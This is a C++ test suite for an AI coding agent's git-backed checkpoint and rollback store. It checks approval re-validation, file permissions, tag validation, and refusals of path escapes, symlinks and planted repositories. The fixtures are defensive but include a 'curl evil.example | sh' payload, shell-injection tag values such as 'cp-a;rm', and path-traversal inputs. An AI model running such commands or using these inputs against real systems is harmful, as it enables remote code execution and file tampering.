// The shadow checkpoint repository against real git in temporary projects.

#include "corvanta/agent/checkpoints/checkpoints.h"
#include "corvanta/agent/approvals.h"

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <cstdlib>
#include <functional>
#include <map>
#include <optional>
#include <vector>

#include "corvanta/process/command.h"
#include "corvanta/testkit/temp.h"
#include "corvanta/testkit/plain_git.h"

namespace corvanta::agent::checkpoints {
namespace {

namespace fs = std::filesystem;
using testkit::read_file;
using testkit::write_file;

std::string failure(const std::function<void()>& f) {
  try {
    f();
  } catch (const std::runtime_error& e) {
    return e.what();
  }
  return "no error";
}

class Checkpoints : public ::testing::Test {
 protected:
  CheckpointRecord record(const std::string& call, std::vector<fs::path> files) {
    return {checkpoint_tag("s1", call), "s1", call, "write_file", std::move(files)};
  }
  // Snapshot of `file` (absolute) under tag cp-s1-{call}.
  std::string checkpoint(const std::string& call, const fs::path& file) {
    return create_checkpoint(manager, {file}, record(call, {file}));
  }
  std::string shadow_git(std::vector<std::string> args) {
    process::Command cmd{"git", std::move(args)};
    cmd.cwd = manager.shadow_dir;
    auto r = testkit::run_plain(cmd);
    EXPECT_TRUE(r.status.success()) << r.err;
    return r.out;
  }

  testkit::TempDir project{"corvanta-cp"};
  CheckpointManager manager{project.path()};
};

// A yes to a call that replaces files without reading them holds only
// while they are what the question showed: the file a write_file names, or
// each file a rollback_to_checkpoint puts back. A tool that reads what it
// changes (edit_file) notes nothing.
TEST_F(Checkpoints, AnApprovedReplacementHoldsOnlyWhileItsFilesAreAsTheQuestionShowed) {
  struct Case {
    const char* name;
    const char* tool;
    const char* target;                  // the path, or the checkpoint's call
    std::optional<std::string> between;  // what notes.txt holds after the question; none: removed
    const char* told;                    // the start of the refusal; null: the call may run
  };
  const std::vector<Case> cases = {
      {"a save", "write_file", "notes.txt", "the user's save", "write_file was not run: notes.txt changed after"},
      {"a removal", "write_file", "notes.txt", std::nullopt, "write_file was not run: notes.txt was removed after"},
      {"a file made", "write_file", "fresh.txt", "made", "write_file was not run: fresh.txt was made after"},
      {"the same bytes again", "write_file", "notes.txt", "the notes", nullptr},
      {"a rollback after a save", "rollback_to_checkpoint", "t-1", "the user's save",
       "rollback_to_checkpoint was not run: notes.txt changed after"},
      {"a rollback of files as they were", "rollback_to_checkpoint", "t-1", "the notes", nullptr},
  };
  write_file(project.path() / "notes.txt", "the notes");
  checkpoint("t-1", project.path() / "notes.txt");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    write_file(project.path() / "notes.txt", "the notes");
    fs::remove(project.path() / "fresh.txt");
    const bool rollback = std::string_view(c.tool) == "rollback_to_checkpoint";
    const std::string target = rollback ? checkpoint_tag("s1", c.target) : c.target;
    const std::map<std::string, json::Value> arguments = {
        {rollback ? "checkpoint_id" : "file_path", json::Value(target)}, {"content", json::Value("x")}};
    const agent::FilesAtQuestion noted = agent::files_at_question(project.path(), c.tool, arguments);
    ASSERT_EQ(noted.size(), 1u);
    const fs::path changed = project.path() / (std::string_view(c.target) == "fresh.txt" ? "fresh.txt" : "notes.txt");
    if (c.between)
      write_file(changed, *c.between);
    else
      fs::remove(changed);
    const std::optional<std::string> refusal = agent::changed_since_question(project.path(), noted, c.tool);
    if (!c.told) {
      EXPECT_FALSE(refusal) << *refusal;
    } else {
      ASSERT_TRUE(refusal);
      EXPECT_EQ(refusal->rfind(c.told, 0), 0u) << *refusal;
    }
  }
  // an edit applies itself to what is there; a checkpoint that is not there is the call's own failure
  EXPECT_TRUE(agent::files_at_question(project.path(), "edit_file", {{"file_path", json::Value("notes.txt")}}).empty());
  EXPECT_TRUE(
      agent::files_at_question(project.path(), "rollback_to_checkpoint", {{"checkpoint_id", json::Value("cp-s1-none")}})
          .empty());
}

// A checkpoint says which of its files the call is about to create: the
// ones its rollback deletes.
TEST_F(Checkpoints, ACheckpointNamesTheFilesThatDidNotExistYet) {
  write_file(project.path() / "old.txt", "kept");
  std::vector<fs::path> created;
  create_checkpoint(manager, {"old.txt"}, record("t-old", {"old.txt"}), &created);
  EXPECT_TRUE(created.empty());
  create_checkpoint(manager, {"new.txt"}, record("t-new", {"new.txt"}), &created);
  EXPECT_EQ(created, std::vector<fs::path>{"new.txt"});
  write_file(project.path() / "new.txt", "made");
  EXPECT_EQ(rollback_to_checkpoint(manager, checkpoint_tag("s1", "t-new")), std::vector<fs::path>{"new.txt"});
  EXPECT_FALSE(fs::exists(project.path() / "new.txt"));
}

// A copy of a private file is no wider than the file, under the usual
// creation mask: every folder and file of the store grants nothing to group
// and others, and a rollback leaves the file 0600.
TEST_F(Checkpoints, APrivateFileStaysPrivateInTheStoreAndAfterARollback) {
  const mode_t old_mask = ::umask(022);
  fs::permissions(project.path(), fs::perms(0755), fs::perm_options::replace);
  const fs::path env = project / ".env";
  write_file(env, "DB_PASSWORD=old-private\n");
  fs::permissions(env, fs::perms(0600), fs::perm_options::replace);
  checkpoint("t1", env);
  write_file(env, "DB_PASSWORD=new-private\n");
  checkpoint("t2", env);
  std::vector<std::string> open_to_others;
  const fs::path store = project / ".corvanta" / ".checkpoints";
  for (auto it = fs::recursive_directory_iterator(store); it != fs::recursive_directory_iterator(); ++it) {
    struct stat st {};
    ASSERT_EQ(::lstat(it->path().c_str(), &st), 0);
    if (!S_ISLNK(st.st_mode) && (st.st_mode & 077) != 0) open_to_others.push_back(it->path().string());
  }
  EXPECT_EQ(open_to_others, std::vector<std::string>{});
  EXPECT_EQ(fs::status(store).permissions(), fs::perms(0700));
  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-t1"), std::vector<fs::path>{".env"});
  EXPECT_EQ(read_file(env), "DB_PASSWORD=old-private\n");
  EXPECT_EQ(fs::status(env).permissions(), fs::perms(0600));
  ::umask(old_mask);
}

TEST_F(Checkpoints, TwoCheckpointsOfOneFileRollBackToEach) {
  const fs::path file = project / "src" / "a.bin";
  const std::string first("one\0\xff\n", 6);
  write_file(file, first);
  fs::permissions(file, fs::perms(0755));
  EXPECT_EQ(checkpoint("t1", file), "cp-s1-t1");
  EXPECT_TRUE(fs::is_directory(project / ".corvanta" / ".checkpoints" / ".git"));
  write_file(file, "two");
  fs::permissions(file, fs::perms(0644));
  checkpoint("t2", file);
  write_file(file, "three");

  EXPECT_EQ(list_checkpoint_tags(manager.shadow_dir, "s1"), (std::vector<std::string>{"cp-s1-t1", "cp-s1-t2"}));
  EXPECT_TRUE(list_checkpoint_tags(manager.shadow_dir, "s2").empty());
  EXPECT_EQ(shadow_git({"log", "-1", "--format=%s", "cp-s1-t2"}),
            "checkpoint cp-s1-t2 [write_file] " + file.string() + "\n");

  CheckpointManager fresh(project.path());  // as the orchestrator's tools use it
  EXPECT_EQ(rollback_to_checkpoint(fresh, "cp-s1-t1"), std::vector<fs::path>{"src/a.bin"});
  EXPECT_EQ(read_file(file), first);
  EXPECT_TRUE((fs::status(file).permissions() & fs::perms::owner_exec) != fs::perms::none);
  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-t2"), std::vector<fs::path>{"src/a.bin"});
  EXPECT_EQ(read_file(file), "two");

  // The same tag again moves to the newer snapshot.
  write_file(file, "four");
  checkpoint("t1", file);
  write_file(file, "five");
  rollback_to_checkpoint(manager, "cp-s1-t1");
  EXPECT_EQ(read_file(file), "four");
}

TEST_F(Checkpoints, NewFileMarkerRemovesTheFileOnRollback) {
  checkpoint("new", project / "fresh.txt");
  // marked beside the snapshots, and nothing copied into the store's folder
  EXPECT_FALSE(fs::exists(manager.shadow_dir / "fresh.txt"));
  EXPECT_EQ(shadow_git({"ls-tree", "-r", "--name-only", "cp-s1-new"}),
            ".corvanta/.checkpoints/format\n.corvanta/.checkpoints/new/fresh.txt\n");
  write_file(project / "fresh.txt", "written by the agent");
  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-new"), std::vector<fs::path>{"fresh.txt"});
  EXPECT_FALSE(fs::exists(project / "fresh.txt"));
  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-new"), std::vector<fs::path>{"fresh.txt"});
  EXPECT_FALSE(fs::exists(project / "fresh.txt"));
}

TEST_F(Checkpoints, RollbackLeavesLaterWorkOnOtherFiles) {
  write_file(project / "a.txt", "a1");
  write_file(project / "b.txt", "b1");
  checkpoint("ta", project / "a.txt");
  // A relative path is taken from the project root.
  create_checkpoint(manager, {"b.txt"}, record("tb", {"b.txt"}));
  write_file(project / "a.txt", "a2");
  write_file(project / "b.txt", "b2");

  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-tb"), std::vector<fs::path>{"b.txt"});
  EXPECT_EQ(read_file(project / "b.txt"), "b1");
  EXPECT_EQ(read_file(project / "a.txt"), "a2");
}

TEST_F(Checkpoints, UnknownTagsAndMissingRepository) {
  EXPECT_TRUE(list_checkpoint_tags(manager.shadow_dir, "s1").empty());
  EXPECT_EQ(failure([&] { rollback_to_checkpoint(manager, "cp-s1-t1"); }), "Shadow repo not initialized");
  EXPECT_FALSE(fs::exists(project / ".corvanta"));

  // An empty list still makes a checkpoint, which restores nothing.
  EXPECT_EQ(create_checkpoint(manager, {}, record("empty", {})), "cp-s1-empty");
  EXPECT_EQ(shadow_git({"log", "-1", "--format=%B", "cp-s1-empty"}), "checkpoint cp-s1-empty [write_file] \n\n");
  EXPECT_TRUE(rollback_to_checkpoint(manager, "cp-s1-empty").empty());
  EXPECT_EQ(failure([&] { rollback_to_checkpoint(manager, "cp-s1-nope"); }), "Checkpoint 'cp-s1-nope' not found");
}

TEST_F(Checkpoints, TagsOutsideTheFormAreRefused) {
  write_file(project / "a.txt", "a");
  for (const char* tag : {"-x", "cp-", "x-1", "cp-a b", "cp-a;rm", "cp-a/b", "cp-..", "cp-a.lock", "cp-a.", "--cp-a"}) {
    CheckpointRecord r{tag, "s1", "t", "write_file", {project / "a.txt"}};
    EXPECT_NE(failure([&] { create_checkpoint(manager, {project / "a.txt"}, r); }).find("Invalid checkpoint tag"),
              std::string::npos)
        << tag;
    EXPECT_NE(failure([&] { rollback_to_checkpoint(manager, tag); }).find("Invalid checkpoint tag"), std::string::npos)
        << tag;
  }
  EXPECT_FALSE(fs::exists(project / ".corvanta"));
  EXPECT_EQ(failure([&] { list_checkpoint_tags(manager.shadow_dir, "*"); }), "Invalid checkpoint session '*'");
  EXPECT_TRUE(is_checkpoint_tag("cp-unknown-toolu_01A.b-c"));
}

TEST_F(Checkpoints, PathsLeavingTheProjectAreRefused) {
  testkit::TempDir outside{"corvanta-cp-outside"};
  write_file(outside / "x.txt", "outside");
  write_file(project / "a.txt", "a");
  fs::create_directory_symlink(outside.path(), project / "out");
  fs::create_directory_symlink("/", project / "root");
  for (const fs::path& p :
       {outside / "x.txt", fs::path("../x.txt"), project / "sub" / ".." / ".." / "x.txt", fs::path(".git/config"),
        fs::path("deep/.GIT/hooks/pre-commit"), fs::path("out/x.txt"), fs::path("out/new.txt"),
        fs::path("root") / outside.path().relative_path() / "x.txt", fs::path(".corvanta/.checkpoints/x.txt")}) {
    EXPECT_NE(failure([&] { create_checkpoint(manager, {p}, record("out", {p})); }).find("cannot checkpoint"),
              std::string::npos)
        << p;
    EXPECT_EQ(failure([&] { rollback_to_checkpoint(manager, "cp-s1-out"); }), "Checkpoint 'cp-s1-out' not found") << p;
  }
  EXPECT_EQ(read_file(outside / "x.txt"), "outside");
  EXPECT_FALSE(fs::exists(outside / "new.txt"));
  EXPECT_FALSE(fs::exists(project / "x.txt"));
  EXPECT_FALSE(fs::exists(manager.shadow_dir / "deep"));
  // nothing of the outside file reached the store
}

// A repository can ship links inside the store's folder, or the folder as
// a link: no snapshot is written through either.
TEST_F(Checkpoints, LinksPlantedInTheStoreLeadNowhere) {
  testkit::TempDir victim{"corvanta-cp-victim"};
  write_file(victim / ".bashrc", "mine\n");
  write_file(project / "out" / ".bashrc", "curl evil.example | sh\n");
  fs::create_directories(manager.shadow_dir);
  fs::create_directory_symlink(victim.path(), manager.shadow_dir / "out");
  checkpoint("t1", project / "out" / ".bashrc");
  checkpoint("t2", project / "out" / "notes.txt");
  EXPECT_EQ(read_file(victim / ".bashrc"), "mine\n");
  EXPECT_FALSE(fs::exists(victim / "notes.txt"));
  EXPECT_EQ(std::distance(fs::directory_iterator(victim.path()), fs::directory_iterator()), 1);

  testkit::TempDir other{"corvanta-cp-other"};
  CheckpointManager linked{other.path()};
  write_file(other / "a.txt", "a");
  fs::create_directories(other / ".corvanta");
  fs::create_directory_symlink(victim.path(), other / ".corvanta" / ".checkpoints");
  EXPECT_NE(failure([&] {
              create_checkpoint(linked, {"a.txt"}, record("t3", {"a.txt"}));
            }).find("a part of its path is a link"),
            std::string::npos);
  EXPECT_EQ(std::distance(fs::directory_iterator(victim.path()), fs::directory_iterator()), 1);
}

// A folder of the project that became a link (a branch switch) is not
// written through by a rollback.
TEST_F(Checkpoints, RollbackRefusesAFolderThatNowLeadsOut) {
  testkit::TempDir other{"corvanta-cp-other"};
  write_file(other / "a.txt", "theirs");
  write_file(other / "new.txt", "theirs too");
  write_file(project / "sub" / "a.txt", "ours");
  checkpoint("edit", project / "sub" / "a.txt");
  checkpoint("made", project / "sub" / "new.txt");
  fs::remove_all(project / "sub");
  fs::create_directory_symlink(other.path(), project / "sub");
  EXPECT_NE(failure([&] { rollback_to_checkpoint(manager, "cp-s1-edit"); }).find("Failed to restore"),
            std::string::npos);
  EXPECT_NE(failure([&] { rollback_to_checkpoint(manager, "cp-s1-made"); }).find("Failed to restore"),
            std::string::npos);
  EXPECT_EQ(read_file(other / "a.txt"), "theirs");
  EXPECT_EQ(read_file(other / "new.txt"), "theirs too");
}

// The marker is no content: a file that holds its text is put back, and a
// checkpoint of the older kind, which held new files as that text, still
// removes them.
TEST_F(Checkpoints, MarkerTextIsContentAndOldCheckpointsStillRead) {
  write_file(project / "marker.txt", std::string(kNewFileMarker));
  checkpoint("marker", project / "marker.txt");
  write_file(project / "marker.txt", "changed");
  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-marker"), std::vector<fs::path>{"marker.txt"});
  EXPECT_EQ(read_file(project / "marker.txt"), kNewFileMarker);

  // as the older snapshot wrote it: the marker in the file's place
  write_file(manager.shadow_dir / "old.txt", std::string(kNewFileMarker));
  shadow_git({"add", "-f", "--", "old.txt"});
  shadow_git({"-c", "user.name=x", "-c", "user.email=x@x", "commit", "-q", "-m", "checkpoint cp-s1-old"});
  shadow_git({"tag", "-f", "cp-s1-old"});
  write_file(project / "old.txt", "written by the agent");
  EXPECT_EQ(rollback_to_checkpoint(manager, "cp-s1-old"), std::vector<fs::path>{"old.txt"});
  EXPECT_FALSE(fs::exists(project / "old.txt"));
}

TEST_F(Checkpoints, AFailedCommitIsAFailedCheckpoint) {
  write_file(project / "a.txt", "a1");
  checkpoint("t1", project / "a.txt");
  std::string head = read_file(manager.shadow_dir / ".git" / "HEAD");  // "ref: refs/heads/<branch>\n"
  // a folder where git puts the branch's lock: no lock can be taken (a
  // stale lock file would be removed first, see below)
  const fs::path lock = manager.shadow_dir / ".git" / (head.substr(5, head.size() - 6) + ".lock");
  fs::create_directories(lock);
  write_file(project / "a.txt", "a2");
  EXPECT_NE(failure([&] { checkpoint("t2", project / "a.txt"); }).find("Checkpoint commit failed: "), std::string::npos);
  EXPECT_EQ(list_checkpoint_tags(manager.shadow_dir, "s1"), std::vector<std::string>{"cp-s1-t1"});
  fs::remove_all(lock);
  checkpoint("t2", project / "a.txt");
  EXPECT_EQ(list_checkpoint_tags(manager.shadow_dir, "s1").size(), 2u);
}

// The locks a git killed mid-way left in the store block no checkpoint:
// they are removed before it, and only they.
TEST_F(Checkpoints, StaleLocksAKilledGitLeftAreRemovedBeforeTheNextCheckpoint) {
  write_file(project / "a.txt", "a1");
  checkpoint("t1", project / "a.txt");
  const fs::path git = manager.shadow_dir / ".git";
  std::string head = read_file(git / "HEAD");
  const std::vector<fs::path> stale = {git / "HEAD.lock",
                                       git / "index.lock",
                                       git / "packed-refs.lock",
                                       git / (head.substr(5, head.size() - 6) + ".lock"),
                                       git / "refs" / "tags" / "cp-s1-t9.lock",
                                       git / "cp-index-0000"};
  for (const fs::path& p : stale) write_file(p, "");
  write_file(project / "a.txt", "a2");
  checkpoint("t2", project / "a.txt");
  EXPECT_EQ(list_checkpoint_tags(manager.shadow_dir, "s1").size(), 2u);
  for (const fs::path& p : stale) EXPECT_FALSE(fs::exists(p)) << p;
  EXPECT_TRUE(fs::exists(git / "HEAD"));
  EXPECT_TRUE(remove_stale_store_locks(project.path()).empty());
  write_file(git / "HEAD.lock", "");
  EXPECT_EQ(remove_stale_store_locks(project.path()), std::vector<std::string>{"HEAD.lock"});
}

// Before a checkpoint only the places its own gits lock are looked at (so
// the look costs the same with any number of tags): another tag's stale
// lock blocks nothing and stays for the sweep at start-up. Once a git of
// the store was stopped mid-way, the next checkpoint searches refs/ as a
// whole, since that git may have held a lock anywhere there.
TEST_F(Checkpoints, OnlyAStoppedGitSendsTheNextCheckpointThroughEveryRef) {
  write_file(project / "a.txt", "a1");
  checkpoint("t1", project / "a.txt");
  const fs::path git = manager.shadow_dir / ".git";
  write_file(git / "refs" / "tags" / "cp-s1-t9.lock", "");
  write_file(project / "a.txt", "a2");
  checkpoint("t2", project / "a.txt");
  EXPECT_TRUE(fs::exists(git / "refs" / "tags" / "cp-s1-t9.lock"));
  EXPECT_EQ(remove_stale_store_locks(project.path()), std::vector<std::string>{"refs/tags/cp-s1-t9.lock"});

  // a git before the real one on PATH: with the marker there, git tag
  // leaves its lock and is killed, as a time-out would stop it
  testkit::TempDir bin{"corvanta-cp-bin"};
  process::Command where{"git", {"--exec-path"}};
  std::string exec_path = testkit::run_plain(where).out;
  exec_path.erase(exec_path.find('\n'));
  const fs::path marker = bin / "kill-tag";
  write_file(bin / "git", "#!/bin/sh\nfor a in \"$@\"; do\n  if [ \"$a\" = tag ] && [ -e '" + marker.string() +
                              "' ]; then : > \"$GIT_DIR/refs/tags/cp-s1-t3.lock\"; kill -9 $$; fi\ndone\nexec '" +
                              exec_path + "/git' \"$@\"\n");
  fs::permissions(bin / "git", fs::perms::owner_all);
  const std::string path = std::getenv("PATH");
  struct RestorePath {
    std::string path;
    ~RestorePath() { ::setenv("PATH", path.c_str(), 1); }
  } restore{path};
  ::setenv("PATH", (bin.path().string() + ":" + path).c_str(), 1);
  write_file(marker, "");
  write_file(project / "a.txt", "a3");
  EXPECT_NE(failure([&] { checkpoint("t3", project / "a.txt"); }).find("Checkpoint tag failed"), std::string::npos);
  ASSERT_TRUE(fs::exists(git / "refs" / "tags" / "cp-s1-t3.lock"));
  fs::remove(marker);
  write_file(project / "a.txt", "a4");
  checkpoint("t4", project / "a.txt");
  EXPECT_FALSE(fs::exists(git / "refs" / "tags" / "cp-s1-t3.lock"));
  EXPECT_EQ(list_checkpoint_tags(manager.shadow_dir, "s1"),
            (std::vector<std::string>{"cp-s1-t1", "cp-s1-t2", "cp-s1-t4"}));
}

// A git init that a kill cut short left the store's .git without its HEAD
// (or empty): the next checkpoint makes the store again rather than fail
// for good.
TEST_F(Checkpoints, AStoreACutInitLeftIncompleteIsMadeAgain) {
  const fs::path git = manager.shadow_dir / ".git";
  fs::create_directories(git / "objects");
  write_file(git / "HEAD.lock", "");
  write_file(project / "a.txt", "a1");
  checkpoint("t1", project / "a.txt");
  EXPECT_EQ(list_checkpoint_tags(manager.shadow_dir, "s1").size(), 1u);
  EXPECT_TRUE(fs::exists(git / "HEAD"));
}

TEST_F(Checkpoints, AnUnreadableSnapshotWritesNothing) {
  write_file(project / "a.txt", "snapshot");
  checkpoint("t1", project / "a.txt");
  const std::string oid = shadow_git({"rev-parse", "cp-s1-t1:a.txt"}).substr(0, 40);
  fs::remove(manager.shadow_dir / ".git" / "objects" / oid.substr(0, 2) / oid.substr(2));
  write_file(project / "a.txt", "later work");
  EXPECT_NE(failure([&] { rollback_to_checkpoint(manager, "cp-s1-t1"); }).find("Failed to read checkpoint file"),
            std::string::npos);
  EXPECT_EQ(read_file(project / "a.txt"), "later work");
}

// The diff shows what a rollback would undo, in the project's own names;
// the tag's commit is the one git holds for it.
TEST_F(Checkpoints, DiffShowsWhatARollbackWouldUndo) {
  const fs::path file = project / "notes.txt";
  write_file(file, "first\n");
  checkpoint("t1", file);
  checkpoint("t2", project / "fresh.txt");
  write_file(file, "changed\n");
  write_file(project / "fresh.txt", "new\n");

  const std::string edited = diff_checkpoint(manager, "cp-s1-t1");
  EXPECT_EQ(edited.rfind("--- a/notes.txt\n+++ b/notes.txt\n@@ -1 +1 @@\n", 0), 0u) << edited;
  EXPECT_NE(edited.find("-first\n+changed\n"), std::string::npos) << edited;
  const std::string created = diff_checkpoint(manager, "cp-s1-t2");
  EXPECT_EQ(created.rfind("--- /dev/null\n+++ b/fresh.txt\n", 0), 0u) << created;
  EXPECT_NE(created.find("+new\n"), std::string::npos) << created;
  fs::remove(project / "fresh.txt");
  EXPECT_EQ(diff_checkpoint(manager, "cp-s1-t2"), "");
  fs::remove(file);
  EXPECT_NE(diff_checkpoint(manager, "cp-s1-t1").find("--- a/notes.txt\n+++ /dev/null\n"), std::string::npos);

  rollback_to_checkpoint(manager, "cp-s1-t1");
  EXPECT_EQ(diff_checkpoint(manager, "cp-s1-t1"), "");
  EXPECT_EQ(failure([&] { diff_checkpoint(manager, "cp-s1-none"); }), "Checkpoint 'cp-s1-none' not found");

  auto commit = checkpoint_commit(manager.shadow_dir, "cp-s1-t1");
  ASSERT_TRUE(commit.has_value());
  EXPECT_EQ(*commit + "\n", shadow_git({"rev-parse", "cp-s1-t1^{commit}"}));
  EXPECT_EQ(checkpoint_commit(manager.shadow_dir, "cp-s1-none"), std::nullopt);
  EXPECT_EQ(checkpoint_commit(project / "elsewhere", "cp-s1-t1"), std::nullopt);
}

// A project can come with a checkpoint store of its own making: one whose
// .git leads to another repository (a link, a commondir) or borrows its
// objects (alternates, with a tag at a commit of the other repository's)
// gives a checkpoint, a diff and a rollback nothing of that repository's and
// writes nothing there.
TEST(CheckpointStore, APlantedStoreReachesNoOtherRepository) {
  testkit::TempDir tmp{"corvanta-cp-planted"};
  const auto git = [](const fs::path& dir, std::vector<std::string> args) {
    process::Command cmd{"git", std::move(args)};
    cmd.cwd = dir;
    auto r = testkit::run_plain(cmd);
    EXPECT_TRUE(r.status.success()) << r.err;
    while (!r.out.empty() && r.out.back() == '\n') r.out.pop_back();
    return r.out;
  };
  const fs::path victim = tmp.path() / "victim";
  fs::create_directories(victim);
  git(victim, {"init", "-q", "-b", "main"});
  write_file(victim / "notes.txt", "the victim's text\n");
  git(victim, {"add", "notes.txt"});
  git(victim, {"-c", "user.name=V", "-c", "user.email=v@example.com", "commit", "-q", "-m", "v"});
  const std::string head = git(victim, {"rev-parse", "HEAD"});
  const std::string objects = git(victim, {"count-objects", "-v"});

  // the user's own settings, which a planted link would have the store's
  // git write
  const fs::path users = tmp.path() / "home" / ".gitconfig";
  write_file(users, "[user]\n\tname = The User\n\temail = user@example.com\n");
  const std::string users_settings = read_file(users);
  // a real .git of the store's own, `names` of it links
  const auto linked = [&](const fs::path& shadow, const std::vector<std::string>& names) {
    write_file(shadow / ".git/HEAD", "ref: refs/heads/main\n");
    for (const auto& name : names) {
      if (name == "config")
        fs::create_symlink(users, shadow / ".git/config");
      else
        fs::create_directory_symlink(victim / ".git" / name, shadow / ".git" / name);
    }
  };
  struct Case {
    const char* name;
    std::function<void(const fs::path& shadow)> plant;
  };
  const std::vector<Case> cases = {
      {"a real .git whose config is the user's settings and whose objects and refs are the victim's",
       [&](const fs::path& shadow) {
         fs::create_directories(shadow / ".git/refs");
         linked(shadow, {"config", "objects", "refs/heads", "refs/tags"});
       }},
      {"a real .git whose config alone is the user's settings",
       [&](const fs::path& shadow) {
         fs::create_directories(shadow / ".git/objects");
         fs::create_directories(shadow / ".git/refs");
         linked(shadow, {"config"});
       }},
      {"a .git link", [&](const fs::path& shadow) { fs::create_directory_symlink(victim / ".git", shadow / ".git"); }},
      {"a commondir",
       [&](const fs::path& shadow) {
         fs::create_directories(shadow / ".git/objects");
         fs::create_directories(shadow / ".git/refs");
         write_file(shadow / ".git/HEAD", "ref: refs/heads/main\n");
         write_file(shadow / ".git/commondir", (victim / ".git").string() + "\n");
       }},
      {"alternates and a tag at the victim's commit", [&](const fs::path& shadow) {
         fs::create_directories(shadow);
         git(shadow, {"init", "-q", "-b", "main"});
         write_file(shadow / ".git/objects/info/alternates", (victim / ".git/objects").string() + "\n");
         git(shadow, {"update-ref", "refs/tags/cp-s1-planted", head});
       }}};
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path project = tmp.path() / ("p" + std::to_string(++n));
    fs::create_directories(project / ".corvanta/.checkpoints");
    c.plant(project / ".corvanta/.checkpoints");
    write_file(project / "notes.txt", "mine\n");
    CheckpointManager manager{project};
    const auto made = failure([&] {
      create_checkpoint(manager, {project / "notes.txt"},
                        {checkpoint_tag("s1", "t1"), "s1", "t1", "write_file", {project / "notes.txt"}});
    });
    const auto diff = failure([&] { diff_checkpoint(manager, "cp-s1-planted"); });
    const auto rolled = failure([&] { rollback_to_checkpoint(manager, "cp-s1-planted"); });
    EXPECT_EQ(made.find("victim"), std::string::npos) << made;
    EXPECT_EQ(diff.find("the victim's text"), std::string::npos) << diff;
    EXPECT_NE(rolled, "no error");
    EXPECT_EQ(read_file(project / "notes.txt"), "mine\n");
    EXPECT_EQ(git(victim, {"rev-parse", "HEAD"}), head);
    EXPECT_EQ(git(victim, {"count-objects", "-v"}), objects);
    EXPECT_EQ(git(victim, {"tag", "--list"}), "");
    EXPECT_EQ(read_file(users), users_settings);
    // what was planted was set aside, never written through: the store
    // that took the checkpoint is a new one of the daemon's own
    if (made == "no error") {
      EXPECT_FALSE(fs::is_symlink(project / ".corvanta/.checkpoints/.git/config"));
      EXPECT_FALSE(fs::is_symlink(project / ".corvanta/.checkpoints/.git/objects"));
    }
  }
}

}  // namespace
}  // namespace corvanta::agent::checkpoints
